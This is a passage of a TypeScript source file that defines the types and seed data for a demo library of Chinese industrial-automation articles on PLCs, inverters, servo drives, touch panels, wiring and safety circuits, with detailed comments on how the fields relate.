// The demo library's articles, written as an engineer would note them: a summary, the points the
// body explains, and where it helps a table or one of the diagrams under /uploads/wenku/.
// The body's HTML is put together from these in seed.ts.

/** The diagrams drawn by tools/make-article-pictures.ts, served at /uploads/wenku/<name>.png. */
export type Figure = 'ladder' | 'wiring' | 'trend' | 'cabinet' | 'network' | 'waveform';

/**
 * A table as plain text: one heading row and any number of body rows. The type doesn't tie the
 * width of a row to the width of `head`, so a missing or extra cell still compiles. The entries of
 * LIBRARY keep the two equal by hand, for instance four headings and four cells per row in the
 * multi-speed table.
 */
export interface LibraryTable {
  /**
   * Column headings from left to right. Their order gives the cells below their meaning: with DI5,
   * DI4, DI3 as the heads, the row 1, 1, 1 reads as binary 4 + 2 + 1 and names segment 7, while 0,
   * 1, 0 names segment 2. Swapping two heads without swapping the cells would make the table
   * wrong, and no type would notice.
   */
  head: readonly string[];
  /**
   * Outer array for rows, inner array for cells. Cells are strings even for numbers, so they can
   * carry units, ranges or a ratio, such as 50Hz, 3~5In or 131072/10000. Some rows are worked out
   * from each other: in the cooling table 300W at 10K needs 90m³/h, so 600W at 15K needs 90 × 2 ×
   * 10 / 15 = 120m³/h. After changing one such value, work out the related ones again.
   */
  rows: readonly (readonly string[])[];
}

/**
 * One entry of the library, as plain text without markup. `vip`, `picture`, `title`, `blurb`,
 * `label` and `points` are required; the other fields may be left out, so a reader of this type
 * has to cope with their absence. An entry has no id and no date of its own. Its fields are
 * readable properties, not readonly ones: only the arrays and tuples inside are protected from
 * change by the type.
 */
export interface LibraryArticle {
  /** "0" an article, "1" a community question, "2" an entry that opens nothing. */
  type?: '0' | '1' | '2';
  /**
   * A string flag, not a number or boolean. The text "0" is truthy in JavaScript, so a plain truth
   * test would treat both values alike; compare with "1" instead. Unlike `type`, it has to be
   * written out on each entry, since the interface gives it no fallback.
   */
  vip: '0' | '1';
  /** The list's picture, below the object-store base. */
  picture: string;
  /**
   * Plain text in Chinese. The two questions and the topic entry also repeat their kind as a
   * prefix here, 问答 or 专题. That prefix is only part of the wording: it isn't derived from `type`,
   * so changing the kind of an entry means editing `type`, `title` and `label` together.
   */
  title: string;
  /**
   * A summary in one or two sentences. For the two community questions it carries the question's
   * details, such as the status word 16#80C4 or the 7.5kW motor below 5Hz, because their `points`
   * are empty. Shortening it there loses information that stands nowhere else in the entry.
   */
  blurb: string;
  /**
   * Free text, not a closed union like Figure, so a typing slip compiles and simply yields another
   * label. Copy an existing label character for character when an entry belongs with others. The
   * label doesn't follow from `picture`: entries labelled 运动控制 use the PLC picture in one case and
   * the servo picture in others.
   */
  label: string;
  /**
   * The array is required but may be empty, as it is for the two questions, the topic entry and
   * HOSTILE_ARTICLE, so `points[0]` can be undefined. Keep the order within an entry, because some
   * points build on the one before: the servo tuning article first estimates the inertia ratio,
   * then deals with what remains after auto-tuning, then gives the rule for further changes.
   */
  points: readonly string[];
  /** One sentence between two highlighted parts: the caution line of the body. */
  caution?: readonly [string, string, string];
  /**
   * Names one of the Figure values without folder or extension: `ladder` stands for
   * /uploads/wenku/ladder.png. The union makes a misspelled name a compile error, but it can't
   * tell whether the picture exists, so a new name needs a drawing as well. This is separate from
   * `picture`, which is a path under another base. The questions and the topic entry leave it out.
   */
  figure?: Figure;
  /**
   * Independent of `figure`: an article may have a figure and no table. In LIBRARY no entry has
   * both a table and a `caution`, yet the type allows the pair, so don't treat one as ruling out
   * the other.
   */
  table?: LibraryTable;
}

/**
 * These paths are relative, with no leading slash, since they are completed by a base address.
 * Sharing them as constants means one edit moves the picture of every entry that names it; this
 * one also serves HOSTILE_ARTICLE. They have to stand above LIBRARY: its array is built while the
 * module loads, and reading a `const` before its own line has run throws a ReferenceError.
 */
const PLC = 'kelvora/wenku/plc.png';
/**
 * Used by the inverter articles and by one of the questions. It fixes the list picture only; the
 * same constant appears beside the figures `waveform`, `wiring`, `trend` and `network`.
 */
const VFD = 'kelvora/wenku/vfd.png';
/**
 * The broadest of the six: it covers electrical design and basics, low-voltage devices, sensors
 * and instruments. Replacing the image therefore affects entries with quite different labels.
 */
const WIRING = 'kelvora/wenku/wiring.png';
/**
 * Shared by entries labelled 伺服 and 运动控制. The FX5U positioning article has the second label but
 * takes the PLC picture, so selecting by this path wouldn't find all motion articles.
 */
const SERVO = 'kelvora/wenku/servo.png';
/**
 * Serves touch panels and the supervisory software articles, and also the topic entry that is
 * still being prepared.
 */
const HMI = 'kelvora/wenku/hmi.png';
/**
 * Chosen per article, not by label: the residual-current article is labelled 电气基础 and still uses
 * it.
 */
const SAFETY = 'kelvora/wenku/safety.png';

/**
 * The annotation checks each literal against LibraryArticle, so a wrong `vip` or `figure` value
 * fails to compile; `readonly` guards the array at compile time only and doesn't freeze it.
 * Articles come first, then the two questions, then the topic entry. HOSTILE_ARTICLE stays
 * outside, so code that walks this list doesn't meet it. Figures in the texts depend on each
 * other: a 10mm lead at 1μm per pulse gives 10000 pulses per turn, hence the ratio 131072/10000,
 * and in the Modbus example the CRC bytes C4 0B hold only for the six bytes before them.
 */
export const LIBRARY: readonly LibraryArticle[] = [
  {
    vip: '0', picture: PLC, label: 'PLC通讯', figure: 'network',
    title: '西门子S7-1200与G120变频器PROFINET通讯配置全过程',
    blurb: '从GSD安装、设备组态到报文选择，一步步完成S7-1200对G120的启停与调速控制，附常见故障排查。',
    points: ['在TIA Portal中安装G120的GSDML文件，并在网络视图中把变频器分配给PLC的PROFINET接口。', '设备名称必须与变频器中保存的名称一致，否则PLC会报“设备不可达”。', '选择标准报文1，控制字047E准备、047F启动，速度设定值16384对应额定转速。'],
    table: { head: ['控制字', '含义'], rows: [['16#047E', '停止并准备就绪'], ['16#047F', '正转运行'], ['16#0C7F', '反转运行'], ['16#04FE', '故障复位（上升沿）']] },
  },
  {
    vip: '1', picture: PLC, label: '运动控制', figure: 'ladder',
    title: '三菱FX5U定位指令DRVA与DRVI的区别及伺服回原点实例',
    blurb: '结合MR-JE伺服讲解绝对定位与相对定位的用法，以及DSZR原点回归时近点狗信号的接线要点。',
    points: ['DRVI按当前位置增量移动，DRVA以原点为基准移动到绝对地址，二者共用同一轴的脉冲输出。', 'DSZR回原点时近点狗信号宜接高速输入点，并在参数中设置零点信号计数。', '执行定位前确认“脉冲输出中”标志已复位，避免指令被忽略。'],
    caution: ['注意：', '伺服使能前先确认电子齿轮比与机械导程一致，', '否则首次运行可能超程。'],
  },
  {
    vip: '0', picture: VFD, label: '变频器', figure: 'waveform',
    title: '变频器过电流跳闸的七种常见原因与处理方法',
    blurb: '加速时间过短、电机绝缘下降、输出缺相、参数不匹配……逐条分析现场最常见的OC故障。',
    points: ['加速时间过短是最常见原因，可先把加速时间延长一倍观察。', '用500V兆欧表测电机对地绝缘，低于1MΩ需要干燥或更换。', '输出侧接触器在运行中断开再闭合会产生冲击电流，应改为先停机再切换。'],
    table: { head: ['现象', '可能原因', '处理'], rows: [['加速时跳闸', '加速时间短', '延长加速时间'], ['恒速时跳闸', '负载突变', '检查机械卡阻'], ['上电即跳闸', '输出短路', '拆线测绝缘']] },
  },
  {
    vip: '0', picture: WIRING, label: '电气设计', figure: 'cabinet',
    title: '电气控制柜接地与屏蔽线处理规范：从设计到施工',
    blurb: 'PE排布置、屏蔽层单端与双端接地的选择、动力线与信号线分槽走线，减少干扰的实用做法。',
    points: ['柜内设独立PE铜排，各设备接地线就近接入，不得串联接地。', '模拟量信号屏蔽层一般在控制柜侧单端接地，高频干扰严重时采用双端接地加等电位线。', '动力线与信号线分槽敷设，交叉时尽量垂直。'],
    caution: ['特别提示：', '屏蔽层不能当作信号回路使用，', '否则干扰会直接进入输入端。'],
  },
  {
    vip: '1', picture: SERVO, label: '伺服', figure: 'trend',
    title: '伺服电机增益调整入门：刚性、惯量比与自动调谐',
    blurb: '以台达ASDA-B3为例，说明惯量比估算、自动调谐模式选择以及振动抑制滤波器的设置顺序。',
    points: ['先用离线惯量估测得到负载惯量比，再选择合适的刚性等级。', '自动调谐后若仍有啸叫，可打开陷波滤波器并设置共振频率。', '调整时每次只改一个参数，记录前后的整定时间与超调量。'],
  },
  {
    vip: '0', picture: HMI, label: '触摸屏', figure: 'network',
    title: '触摸屏与PLC通讯失败的排查清单',
    blurb: '站号、波特率、校验位、通讯线序与终端电阻，按顺序检查即可解决九成以上的连接问题。',
    points: ['先核对触摸屏工程中的PLC型号与驱动，再核对站号、波特率、数据位、校验位。', 'RS485总线两端各接一个120Ω终端电阻，中间站不接。', '以太网连接时确认两者处于同一网段，并用ping命令测试。'],
    table: { head: ['检查项', '常见错误'], rows: [['站号', '触摸屏设1，PLC为2'], ['校验位', '偶校验与无校验混用'], ['线序', 'A、B线接反']] },
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'trend',
    title: 'PID恒压供水程序设计：一拖三水泵轮换与加减泵逻辑',
    blurb: '用S7-200 SMART的PID向导实现恒压控制，并编写定时轮换、故障切泵和夜间小流量休眠逻辑。',
    points: ['PID向导生成回路子程序，采样时间取0.5秒，过程值取压力变送器4~20mA信号。', '变频泵频率持续50Hz且压力低于设定值一段时间后加泵，频率低于下限一段时间后减泵。', '每台泵累计运行时间达到设定值后轮换，避免单泵磨损。'],
  },
  {
    vip: '0', picture: SAFETY, label: '安全电气', figure: 'wiring',
    title: '安全继电器与急停回路设计要点',
    blurb: '双通道急停、复位监控与接触器反馈回路的接法，以及按PL等级选择安全元件的基本思路。',
    points: ['急停按钮采用双通道常闭触点分别接入安全继电器的两个输入通道。', '接触器辅助常闭触点串入反馈回路，防止触点粘连后仍能复位。', '复位按钮应采用下降沿监控复位，防止按钮卡住自动复位。'],
    caution: ['警告：', '急停回路禁止只通过PLC普通输入实现，', '必须使用经认证的安全元件。'],
  },
  {
    vip: '1', picture: VFD, label: '变频器', figure: 'wiring',
    title: '变频器多段速与外部端子控制的参数设置详解',
    blurb: '以汇川MD500为例，讲解多段速端子组合、加减速时间分组以及正反转互锁的参数配置方法。',
    points: ['运行命令源选择端子控制，DI1正转、DI2反转，DI3至DI5设为多段速端子。', '三个多段速端子组合可得到8段速度，各段频率在多段速参数组中设置。', '不同段速可以分配不同的加减速时间组，满足工艺要求。'],
    table: { head: ['DI5', 'DI4', 'DI3', '段速'], rows: [['0', '0', '0', '第0段'], ['0', '0', '1', '第1段'], ['0', '1', '0', '第2段'], ['1', '1', '1', '第7段']] },
  },
  {
    vip: '0', picture: WIRING, label: '电气基础', figure: 'wiring',
    title: '电机星三角启动电路原理与时间继电器整定',
    blurb: '分析星三角切换过程中的电流冲击，给出时间继电器整定的经验值和主回路接线检查方法。',
    points: ['星形接法启动电流约为直接启动的三分之一，启动转矩也同样降低。', '时间继电器一般按电机转速达到额定转速的八成左右整定，常用4至10秒。', '星形与三角形接触器之间必须有电气互锁和机械互锁。'],
    caution: ['注意：', '切换时若星形接触器释放过慢会造成相间短路，', '应选用带延时断开的切换方案。'],
  },
  {
    vip: '0', picture: PLC, label: '工业通讯', figure: 'waveform',
    title: 'Modbus RTU通讯报文解析：功能码03与06实例',
    blurb: '逐字节拆解读保持寄存器与写单个寄存器的请求和应答，附CRC校验计算方法与调试工具用法。',
    points: ['请求报文由地址、功能码、起始地址、数量和CRC组成，CRC低字节在前。', '从站应答03功能码时先返回字节数，再依次返回寄存器值。', '帧间隔不少于3.5个字符时间，否则从站可能把两帧当成一帧。'],
    table: { head: ['字节', '示例', '含义'], rows: [['1', '01', '从站地址'], ['2', '03', '功能码'], ['3-4', '00 00', '起始地址'], ['5-6', '00 02', '寄存器数量'], ['7-8', 'C4 0B', 'CRC校验']] },
  },
  {
    vip: '1', picture: HMI, label: '组态软件', figure: 'trend',
    title: 'WinCC报警记录与趋势曲线组态技巧',
    blurb: '离散量报警与模拟量报警的区别，报警归档的设置，以及用趋势控件对比多路温度曲线。',
    points: ['离散量报警由位触发，模拟量报警按上下限触发，二者可在同一报警视图中显示。', '报警归档按循环归档设置大小，避免硬盘被写满。', '趋势控件可添加多条曲线并设置不同纵轴，方便对比多路温度。'],
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'ladder',
    title: '三菱FX3U与触摸屏配方功能的实现方法',
    blurb: '利用文件寄存器保存多组工艺参数，触摸屏选择配方号后由PLC批量传送到工作寄存器。',
    points: ['每组配方占用连续的数据寄存器，配方号乘以组长度得到偏移地址。', '用BMOV指令把选定配方整块传送到工作区。', '修改配方后再写回文件寄存器，断电不丢失。'],
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'ladder',
    title: '三菱Q系列PLC模拟量模块Q64AD的设置与量程校准',
    blurb: '介绍Q64AD输入范围设定、平均处理次数和偏置增益调整，解决现场模拟量跳动的问题。',
    points: ['在GX Works2参数中为每个通道选择4~20mA或0~10V输入范围。', '平均处理次数设为10次左右可明显减小读数跳动。', '偏置增益调整时先输入下限信号写偏置值，再输入上限信号写增益值。'],
  },
  {
    vip: '1', picture: SERVO, label: '运动控制', figure: 'trend',
    title: '三菱MR-J4伺服一键调整与机械共振抑制',
    blurb: '通过MR Configurator2的一键调整功能快速整定增益，并用机械分析仪找到共振点。',
    points: ['一键调整前设置好行程范围，确保往复运动不会撞到机械限位。', '机械分析仪给出频率响应曲线，峰值处即为共振频率。', '把共振频率填入机械共振抑制滤波器，再重新调整增益。'],
  },
  {
    vip: '0', picture: VFD, label: '变频器', figure: 'waveform',
    title: '三菱FR-E800变频器PU面板操作与常用参数',
    blurb: '从参数清零到上下限频率、加减速时间、电子过电流保护，整理现场调试最常用的参数。',
    points: ['Pr.1和Pr.2分别设定上限频率与下限频率。', 'Pr.7和Pr.8为加速时间与减速时间，Pr.9电子过电流保护按电机额定电流设置。', 'Pr.79运行模式选择决定由面板还是外部端子控制。'],
    table: { head: ['参数', '名称', '常用值'], rows: [['Pr.1', '上限频率', '50Hz'], ['Pr.7', '加速时间', '5s'], ['Pr.9', '电子过流保护', '电机额定电流'], ['Pr.79', '运行模式', '2（外部）']] },
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'ladder',
    title: '欧姆龙CP1H脉冲输出与原点搜索指令ORG的用法',
    blurb: '讲解CP1H的脉冲输出端口分配、ORG原点搜索参数设置，以及PLS2梯形加减速定位。',
    points: ['在PLC设定中启用原点搜索功能，并设置原点输入信号类型与搜索速度。', 'ORG指令执行后等待脉冲输出完成标志，再执行后续定位。', 'PLS2指令可指定加速度、减速度和目标频率，实现梯形曲线。'],
  },
  {
    vip: '1', picture: PLC, label: '工业通讯', figure: 'network',
    title: '欧姆龙NJ系列EtherCAT轴配置与MC功能块入门',
    blurb: '在Sysmac Studio中扫描EtherCAT从站、建立轴并使用MC_Power、MC_MoveAbsolute完成定位。',
    points: ['在线扫描EtherCAT网络自动添加伺服从站，并为其分配轴变量。', 'MC_Power使能轴，MC_Home回原点，之后才能执行绝对定位。', '轴参数中的电子齿轮比决定指令单位与电机转数的关系。'],
  },
  {
    vip: '0', picture: HMI, label: '触摸屏', figure: 'network',
    title: '欧姆龙NB触摸屏与CP1E串口通讯设置',
    blurb: 'NB-Designer中选择Host Link协议，对应设置CP1E的串口参数，实现触摸屏对PLC的读写。',
    points: ['NB-Designer中PLC型号选择Omron CP系列，协议为Host Link。', 'CP1E的串口设置为上位链接模式，波特率与触摸屏一致。', '通讯成功后可直接读写CIO、D区等地址。'],
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'ladder',
    title: 'S7-1200高速计数器读取编码器信号的配置方法',
    blurb: '在设备配置中启用HSC，选择A/B相正交计数模式，并用CTRL_HSC指令实现预置与复位。',
    points: ['在CPU属性中启用高速计数器并选择计数类型为A/B计数器。', '输入滤波时间要小于编码器最高频率对应的脉冲宽度。', '通过CTRL_HSC_EXT指令修改当前值或参考值。'],
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'trend',
    title: 'S7-1500模拟量输入滤波与断线检测',
    blurb: '介绍模拟量模块的积分时间、平滑滤波参数，以及断线诊断中断在程序中的处理方法。',
    points: ['积分时间选择与电网频率对应，可以抑制工频干扰。', '平滑等级越高读数越稳定，但响应越慢。', '启用断线诊断后，OB82中可读取通道故障信息并在HMI上报警。'],
  },
  {
    vip: '1', picture: PLC, label: 'PLC编程', figure: 'ladder',
    title: 'SCL语言编写FIFO队列与数据排序功能块',
    blurb: '用SCL编写可复用的FIFO功能块，并给出冒泡排序对产品检测数据排序的示例。',
    points: ['用数组加读写指针实现环形队列，满和空的判断用计数值区分。', '功能块的静态变量保存队列状态，每个实例独立。', '排序数据量较大时应分多个扫描周期完成，避免循环超时。'],
  },
  {
    vip: '0', picture: WIRING, label: '电气基础', figure: 'wiring',
    title: '三相异步电机正反转控制电路与互锁原理',
    blurb: '从主回路换相到控制回路的按钮互锁、接触器互锁，讲清正反转电路每一个触点的作用。',
    points: ['主回路通过对调任意两相实现反转。', '接触器互锁防止两只接触器同时吸合造成相间短路。', '按钮互锁可以实现不按停止按钮直接切换方向。'],
    caution: ['切记：', '只有按钮互锁而没有接触器互锁的电路', '不能用于实际设备。'],
  },
  {
    vip: '0', picture: WIRING, label: '低压电器', figure: 'cabinet',
    title: '断路器选型：额定电流、分断能力与脱扣曲线',
    blurb: '按负载性质选择B、C、D型脱扣曲线，按短路电流校验分断能力，避免越级跳闸。',
    points: ['照明与插座回路多选C型，电机回路选D型或电动机保护型断路器。', '分断能力必须大于安装点的预期短路电流。', '上下级断路器之间应满足选择性配合。'],
    table: { head: ['脱扣曲线', '瞬时脱扣倍数', '适用负载'], rows: [['B', '3~5In', '电阻性负载'], ['C', '5~10In', '一般负载'], ['D', '10~20In', '电机、变压器']] },
  },
  {
    vip: '0', picture: WIRING, label: '低压电器', figure: 'wiring',
    title: '热继电器整定与电机过载保护的常见误区',
    blurb: '热继电器整定值为何不能随意调大，以及频繁启动电机为什么不适合只用热继电器保护。',
    points: ['整定电流一般取电机额定电流的1.0至1.05倍。', '频繁启动或重载启动的电机，热继电器可能误动作，应考虑电子式保护器。', '热继电器不能作为短路保护，必须与断路器或熔断器配合。'],
  },
  {
    vip: '1', picture: WIRING, label: '电气设计', figure: 'cabinet',
    title: 'EPLAN项目结构与页宏的高效使用',
    blurb: '按高层代号与位置代号组织项目，利用页宏和符号库快速生成标准回路图纸。',
    points: ['项目结构中用高层代号区分功能，用位置代号区分柜体。', '把常用的电机回路、变频回路保存为页宏，新项目直接插入。', '生成端子图表和部件汇总表前先检查设备标识是否重复。'],
  },
  {
    vip: '0', picture: SAFETY, label: '安全电气', figure: 'cabinet',
    title: '控制柜散热计算与风扇、空调选型',
    blurb: '根据柜内发热功率、柜体散热面积和环境温度，计算所需风量并选择散热方式。',
    points: ['先统计变频器、电源、PLC等元件的损耗功率。', '风扇风量与发热功率成正比，与允许温升成反比。', '环境温度高于柜内允许温度时，只能选用机柜空调。'],
    table: { head: ['发热功率', '允许温升', '所需风量（约）'], rows: [['300W', '10K', '90m³/h'], ['600W', '10K', '180m³/h'], ['600W', '15K', '120m³/h']] },
  },
  {
    vip: '0', picture: VFD, label: '变频器', figure: 'waveform',
    title: '变频器制动电阻的选型与接线',
    blurb: '大惯量负载减速时直流母线电压升高，合理选择制动电阻阻值和功率可以防止过压跳闸。',
    points: ['制动电阻阻值不能低于变频器手册给出的最小值，否则会损坏制动单元。', '功率按制动使用率估算，频繁制动的场合应放大选型。', '制动电阻发热严重，应安装在柜外或通风良好的位置。'],
    caution: ['注意：', '制动电阻接线端子带有直流高压，', '停电后需等待放电完成再操作。'],
  },
  {
    vip: '0', picture: VFD, label: '变频器', figure: 'trend',
    title: '风机水泵变频节能改造的效果估算',
    blurb: '利用风机水泵的平方转矩特性估算节能量，并说明改造时需要注意的最低频率与共振问题。',
    points: ['流量与转速成正比，功率与转速的三次方成正比。', '转速降到80%时理论功率约为额定功率的51%。', '设置跳跃频率避开管路共振点，最低频率保证水泵不倒流。'],
  },
  {
    vip: '1', picture: VFD, label: '变频器', figure: 'network',
    title: 'ABB ACS580变频器现场总线适配器配置',
    blurb: '安装FPNO-21 PROFINET适配器后，在参数组50、51中设置通讯，并映射控制字与状态字。',
    points: ['参数组50选择现场总线适配器A作为控制源。', '参数组51设置适配器的IP地址与设备名称。', '控制字与状态字遵循ABB Drives通讯协议，速度给定按20000对应额定值换算。'],
  },
  {
    vip: '0', picture: SERVO, label: '伺服', figure: 'waveform',
    title: '伺服驱动器报警过载的原因分析',
    blurb: '从负载率、机械阻力、刹车未释放到增益过高，逐项排查伺服过载报警。',
    points: ['查看驱动器显示的有效负载率，持续高于100%说明负载过重。', '带刹车电机在运行前必须先释放刹车，否则电机会带着刹车运行。', '增益过高引起的振荡同样会造成电流升高。'],
  },
  {
    vip: '0', picture: SERVO, label: '运动控制', figure: 'trend',
    title: '电子齿轮比的计算方法与实例',
    blurb: '以丝杠导程10mm、编码器分辨率131072为例，计算让1个脉冲对应1微米的电子齿轮比。',
    points: ['电子齿轮比等于编码器分辨率除以电机每转所需的指令脉冲数。', '导程10mm时，要使1脉冲对应1μm，每转需要10000个脉冲。', '约分后的分子分母必须在驱动器允许的范围之内。'],
    table: { head: ['项目', '数值'], rows: [['编码器分辨率', '131072'], ['丝杠导程', '10mm'], ['每转脉冲数', '10000'], ['电子齿轮比', '131072/10000']] },
  },
  {
    vip: '1', picture: SERVO, label: '运动控制', figure: 'network',
    title: '松下A6伺服EtherCAT通讯与CSP模式调试',
    blurb: '在CSP周期同步位置模式下，PLC每个通讯周期发送目标位置，说明同步周期与插补的关系。',
    points: ['CSP模式下PLC负责轨迹规划，驱动器只跟随每周期的目标位置。', '通讯周期越短，轨迹越平滑，但对主站性能要求越高。', '首次运行前检查对象字典中的跟随误差窗口。'],
  },
  {
    vip: '0', picture: HMI, label: '触摸屏', figure: 'trend',
    title: '威纶通触摸屏宏指令入门与常用函数',
    blurb: '用宏指令实现数据换算、字符串处理和定时执行任务，附常用函数的写法示例。',
    points: ['宏指令可由按钮触发，也可设置为周期执行。', 'GetData和SetData函数用于读写PLC地址。', '周期宏不宜过多，否则会影响画面刷新速度。'],
  },
  {
    vip: '0', picture: HMI, label: '触摸屏', figure: 'cabinet',
    title: '昆仑通态触摸屏历史数据存盘与U盘导出',
    blurb: 'MCGS中建立存盘数据组，设置定时存盘周期，并用按钮把历史数据导出为CSV文件。',
    points: ['在实时数据库中建立组对象，把需要记录的变量加入组。', '设置定时存盘周期和数据保留时间。', '导出时使用数据导出构件，选择U盘路径与时间范围。'],
  },
  {
    vip: '1', picture: HMI, label: '组态软件', figure: 'network',
    title: 'WinCC与S7-1500通过OPC UA通讯的配置',
    blurb: '在S7-1500中启用OPC UA服务器并设置安全策略，WinCC作为客户端浏览和订阅变量。',
    points: ['CPU属性中激活OPC UA服务器，并购买相应运行许可。', '安全策略建议选择签名并加密，证书需要双方互相信任。', '变量需要在PLC中设置为可从OPC UA访问。'],
  },
  {
    vip: '0', picture: PLC, label: '工业通讯', figure: 'network',
    title: 'PROFINET网络拓扑与设备名称分配常见问题',
    blurb: '总结设备名称冲突、IP地址冲突、拓扑错误导致的通讯故障，以及用在线诊断定位故障点。',
    points: ['设备名称是PROFINET寻址的依据，替换设备后需要重新分配。', '拓扑视图中配置端口连接后，可实现无需编程设备的设备更换。', '在线诊断缓冲区能显示具体哪个站点丢失。'],
  },
  {
    vip: '0', picture: PLC, label: '工业通讯', figure: 'waveform',
    title: 'RS485总线布线、终端电阻与偏置电阻',
    blurb: '讲解RS485为什么要手拉手布线，终端电阻和偏置电阻各起什么作用，怎样判断信号质量。',
    points: ['总线应采用手拉手菊花链连接，避免星形分支。', '终端电阻吸收反射，偏置电阻保证总线空闲时处于确定电平。', '用示波器观察差分波形，边沿振铃严重说明终端匹配不良。'],
  },
  {
    vip: '1', picture: PLC, label: '工业通讯', figure: 'network',
    title: 'Modbus TCP网关实现老设备联网的方案',
    blurb: '通过串口转以太网网关把RTU设备接入上位系统，说明地址映射、超时与轮询周期设置。',
    points: ['网关把TCP报文中的单元标识符映射为RTU从站地址。', '轮询周期应大于所有从站应答时间之和。', '超时时间设置过短会导致频繁误报通讯中断。'],
  },
  {
    vip: '0', picture: WIRING, label: '传感器', figure: 'wiring',
    title: 'NPN与PNP接近开关的区别及与PLC的接线',
    blurb: '搞清漏型与源型输入的概念，正确选择接近开关类型并完成与PLC输入模块的接线。',
    points: ['NPN型传感器输出低电平有效，对应PLC的源型输入接法。', 'PNP型传感器输出高电平有效，对应PLC的漏型输入接法。', '两线制接近开关存在漏电流，可能导致PLC输入误亮。'],
    table: { head: ['传感器', '输出', 'PLC公共端'], rows: [['NPN', '低电平', '接24V+'], ['PNP', '高电平', '接0V']] },
  },
  {
    vip: '0', picture: WIRING, label: '传感器', figure: 'trend',
    title: '压力变送器4~20mA信号的接线与量程换算',
    blurb: '两线制变送器的供电与信号回路、模拟量输入的数值换算公式，以及零点漂移的处理。',
    points: ['两线制变送器与PLC模拟量输入串联在24V回路中。', '工程值等于量程下限加上（读数减零点）乘以量程除以满度读数。', '读数低于3.8mA通常表示断线或变送器故障。'],
  },
  {
    vip: '1', picture: WIRING, label: '仪表', figure: 'trend',
    title: '热电偶与热电阻测温的选型与误差来源',
    blurb: '对比K型热电偶与PT100热电阻的测温范围和精度，分析补偿导线、接线电阻带来的误差。',
    points: ['PT100适合中低温精确测量，K型热电偶适合高温测量。', '热电偶必须使用对应分度号的补偿导线。', '热电阻采用三线制接法可以抵消导线电阻的影响。'],
  },
  {
    vip: '0', picture: WIRING, label: '仪表', figure: 'waveform',
    title: '电磁流量计安装要求与常见故障',
    blurb: '前后直管段、满管要求、接地环的作用，以及流量读数波动和零点不稳的排查方法。',
    points: ['上游直管段不少于5倍管径，下游不少于2倍管径。', '测量管必须保持满管，垂直安装时液体应自下而上流动。', '接地不良是读数波动的主要原因。'],
  },
  {
    vip: '0', picture: SAFETY, label: '安全电气', figure: 'wiring',
    title: '安全光栅的安装距离计算与接线',
    blurb: '按照人体接近速度和系统停止时间计算安全距离，说明安全光栅与安全继电器的接法。',
    points: ['安全距离等于接近速度乘以系统总停止时间，再加上附加距离。', '安全光栅的两路OSSD输出接入安全继电器或安全PLC。', '安装后必须用测试棒验证整个检测区域。'],
  },
  {
    vip: '1', picture: SAFETY, label: '安全电气', figure: 'network',
    title: 'S7-1500F安全程序编写与验收流程',
    blurb: '在TIA Portal中组态F-I/O，编写安全程序并生成签名，介绍安全程序的修改与验收要求。',
    points: ['F-I/O的PROFIsafe地址必须与模块上的拨码一致。', '安全程序编译后生成签名，任何修改都会改变签名。', '验收记录应包含签名、测试项目和测试结果。'],
  },
  {
    vip: '0', picture: SAFETY, label: '电气基础', figure: 'cabinet',
    title: '漏电保护器频繁跳闸的原因与排查',
    blurb: '区分真实漏电与误动作，讲解分段排查方法以及变频器回路使用漏电保护器的注意事项。',
    points: ['先断开所有分路再逐路合闸，找出引起跳闸的回路。', '变频器输出存在高频漏电流，应选用B型或专用型漏电保护器。', '零线重复接地也会导致漏电保护器误动作。'],
  },
  {
    vip: '0', picture: WIRING, label: '电气基础', figure: 'waveform',
    title: '电动机功率因数补偿电容的计算',
    blurb: '根据电机功率和补偿前后的功率因数计算电容容量，并说明补偿过度的危害。',
    points: ['补偿容量等于有功功率乘以补偿前后功率因数角正切值之差。', '单机就地补偿电容不宜超过电机空载无功功率。', '补偿过度会使电压升高，电机断电后还可能产生自励。'],
  },
  {
    vip: '0', picture: WIRING, label: '电气设计', figure: 'cabinet',
    title: '导线截面选择：载流量、电压降与敷设方式',
    blurb: '按负载电流和敷设条件查载流量表，再用电压降校验，给出常见电机回路的选线参考。',
    points: ['导线载流量随敷设方式和环境温度变化，需要乘以修正系数。', '长距离供电时按电压降校验，电机回路电压降一般不超过5%。', '多根电缆并排敷设时载流量需降低。'],
    table: { head: ['电机功率', '额定电流（约）', '铜芯截面'], rows: [['7.5kW', '15A', '2.5mm²'], ['15kW', '30A', '6mm²'], ['30kW', '57A', '16mm²']] },
  },
  {
    vip: '1', picture: PLC, label: 'PLC编程', figure: 'ladder',
    title: '顺序功能图在PLC程序设计中的应用',
    blurb: '用顺序功能图描述自动线工艺，再转换为梯形图，使程序结构清晰便于维护。',
    points: ['每一步用一个位表示，转换条件满足时置位下一步并复位当前步。', '并行分支用于多个动作同时进行，汇合时等待全部完成。', '手动、自动与复位模式应分开编程，并设置模式切换条件。'],
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'ladder',
    title: '信捷XD系列PLC与变频器Modbus通讯实例',
    blurb: '用信捷XD3的串口做Modbus主站，读写变频器运行频率和状态，附通讯程序的时序处理。',
    points: ['串口参数设为Modbus RTU主站，与变频器参数一致。', '读写指令轮流执行，前一条完成后再触发下一条。', '变频器的控制命令寄存器地址以变频器手册为准。'],
  },
  {
    vip: '0', picture: PLC, label: 'PLC编程', figure: 'trend',
    title: '台达DVP系列PLC的PID指令与温度控制',
    blurb: '用DVP的PID指令控制加热器，通过PWM输出驱动固态继电器，实现稳定的温度控制。',
    points: ['PID输出转换为PWM占空比，周期一般取1至2秒。', '温度控制属于大滞后对象，积分时间应设得较长。', '加入输出限幅和超温报警保护。'],
  },
  {
    vip: '1', picture: PLC, label: 'PLC编程', figure: 'network',
    title: '汇川H5U与伺服的EtherCAT运动控制入门',
    blurb: '在AutoShop中添加EtherCAT伺服轴，使用PLCopen运动指令完成点动、回零和定位。',
    points: ['扫描EtherCAT从站后为每个伺服建立轴。', '先用MC_Power使能，再执行MC_Jog点动确认方向。', '回零方式在轴参数中选择，与伺服内部回零方式对应。'],
  },
  {
    vip: '0', picture: HMI, label: '组态软件', figure: 'trend',
    title: '组态王实时趋势与报表的制作',
    blurb: '使用组态王的趋势曲线控件和报表功能，生成每小时记录一次的生产日报。',
